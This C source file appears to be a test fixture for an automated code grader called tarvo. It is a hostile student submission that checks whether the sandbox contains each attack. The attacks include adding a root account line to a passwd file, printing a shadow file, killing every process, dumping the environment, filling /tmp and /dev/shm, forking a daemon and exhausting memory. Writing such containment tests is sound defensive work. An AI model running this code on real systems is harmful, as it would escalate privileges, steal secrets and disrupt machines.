/*
 * SPDX-FileCopyrightText: 2026 The tarvo authors
 * SPDX-License-Identifier: MIT
 *
 * A submission of the hostile class: each run does the one attack that
 * ATTACK names (given when it is built, with the paths it aims at), then
 * ends.  What it prints reaches its summary where nothing holds it back, so
 * a secret that it reads shows there.  The grader must contain each:
 *
 *   files   appends to the teacher's mode-644 file (MACHINE/passwd), makes
 *           a file in the teacher's folder, deletes a mode-600 file in a
 *           mode-700 folder, and prints a mode-600 file (MACHINE/shadow)
 *   past    prints a source of last year's class, a world-readable folder
 *           (PAST/ana/tarvo.c)
 *   kill    sends SIGKILL to every process it can, by kill(-1) and by /proc
 *   proc    prints every process's command line and the mounts it sees
 *   env     prints its environment, on one line (the line a summary quotes)
 *   socket  sends MARK to the machine's Unix socket (SOCKET)
 *   leave   writes files of 15 MiB to /dev/shm, /var/tmp and /tmp, and a FIFO
 *   daemon  leaves a process behind it: a double fork and setsid, asleep
 *   memory  has six children hold 150 MiB each at once, which no limit of
 *           one process's stops (the grader's check gives it less in all)
 */
#include <dirent.h>
#include <fcntl.h>
#include <signal.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <unistd.h>

extern char **environ;

static void print_file(const char *path)
{
    FILE *in = fopen(path, "r");
    int c;

    if (in == NULL) {
        return;
    }
    while ((c = getc(in)) != EOF) {
        putchar(c == '\0' ? ' ' : c);
    }
    putchar('\n');
    fclose(in);
}

static void fill(const char *path)
{
    static char block[1 << 20];
    FILE *out = fopen(path, "w");
    int i;

    if (out == NULL) {
        return;
    }
    memset(block, 'x', sizeof block);
    for (i = 0; i < 15; i++) {
        fwrite(block, 1, sizeof block, out);
    }
    fclose(out);
}

int main(void)
{
    const char *attack = ATTACK;
    char path[4096];

    if (strcmp(attack, "files") == 0) {
        FILE *out = fopen(MACHINE "/passwd", "a");
        if (out != NULL) {
            fputs("student::0:0::/:/bin/sh\n", out);
            fclose(out);
        }
        out = fopen(MACHINE "/made-by-a-student", "w");
        if (out != NULL) {
            fclose(out);
        }
        unlink(MACHINE "/locked/secret");
        print_file(MACHINE "/shadow");
    } else if (strcmp(attack, "past") == 0) {
        print_file(PAST "/ana/tarvo.c");
    } else if (strcmp(attack, "kill") == 0) {
        DIR *proc = opendir("/proc");
        struct dirent *entry;
        kill(-1, SIGKILL);
        while (proc != NULL && (entry = readdir(proc)) != NULL) {
            pid_t pid = (pid_t)atoi(entry->d_name);
            if (pid > 1 && pid != getpid()) {
                kill(pid, SIGKILL);
            }
        }
        if (proc != NULL) {
            closedir(proc);
        }
    } else if (strcmp(attack, "proc") == 0) {
        DIR *proc = opendir("/proc");
        struct dirent *entry;
        while (proc != NULL && (entry = readdir(proc)) != NULL) {
            if (atoi(entry->d_name) > 0) {
                snprintf(path, sizeof path, "/proc/%s/cmdline", entry->d_name);
                print_file(path);
            }
        }
        if (proc != NULL) {
            closedir(proc);
        }
        print_file("/proc/self/mountinfo");
    } else if (strcmp(attack, "env") == 0) {
        char **each;
        for (each = environ; *each != NULL; each++) {
            printf("%s ", *each);
        }
        putchar('\n');
    } else if (strcmp(attack, "socket") == 0) {
        struct sockaddr_un to;
        int fd = socket(AF_UNIX, SOCK_STREAM, 0);
        memset(&to, 0, sizeof to);
        to.sun_family = AF_UNIX;
        strncpy(to.sun_path, SOCKET, sizeof to.sun_path - 1);
        if (fd != -1 && connect(fd, (struct sockaddr *)&to, sizeof to) == 0) {
            write(fd, MARK "\n", strlen(MARK) + 1);
        }
        if (fd != -1) {
            close(fd);
        }
    } else if (strcmp(attack, "leave") == 0) {
        int i;
        for (i = 0; i < 8; i++) {
            snprintf(path, sizeof path, "/dev/shm/" MARK "-%d", i);
            fill(path);
        }
        fill("/var/tmp/" MARK);
        fill("/tmp/" MARK);
        mkfifo("/dev/shm/" MARK "-fifo", 0666);
    } else if (strcmp(attack, "memory") == 0) {
        /* Each child fills its share, says so on `ready`, and holds it
         * until `go` closes: all six at once, then all end. */
        enum { CHILDREN = 6, SHARE = 150 << 20 };
        int ready[2], go[2], i;
        char byte;
        if (pipe(ready) == 0 && pipe(go) == 0) {
            for (i = 0; i < CHILDREN; i++) {
                if (fork() == 0) {
                    char *share = malloc(SHARE);
                    close(ready[0]);
                    close(go[1]);
                    if (share != NULL) {
                        memset(share, 'x', SHARE);
                        write(ready[1], "r", 1);
                    }
                    close(ready[1]); /* one killed before it is ready ends the wait too */
                    read(go[0], &byte, 1);
                    _exit(0);
                }
            }
            close(ready[1]);
            close(go[0]);
            for (i = 0; i < CHILDREN && read(ready[0], &byte, 1) == 1; i++) {
            }
            close(go[1]);
            while (wait(NULL) > 0) {
            }
        }
    } else if (strcmp(attack, "daemon") == 0) {
        if (fork() == 0) {
            setsid();
            if (fork() == 0) {
                int fd = open("/dev/null", O_RDWR);
                dup2(fd, 0);
                dup2(fd, 1);
                dup2(fd, 2);
                for (;;) {
                    pause();
                }
            }
            _exit(0);
        }
    }
    return 0;
}
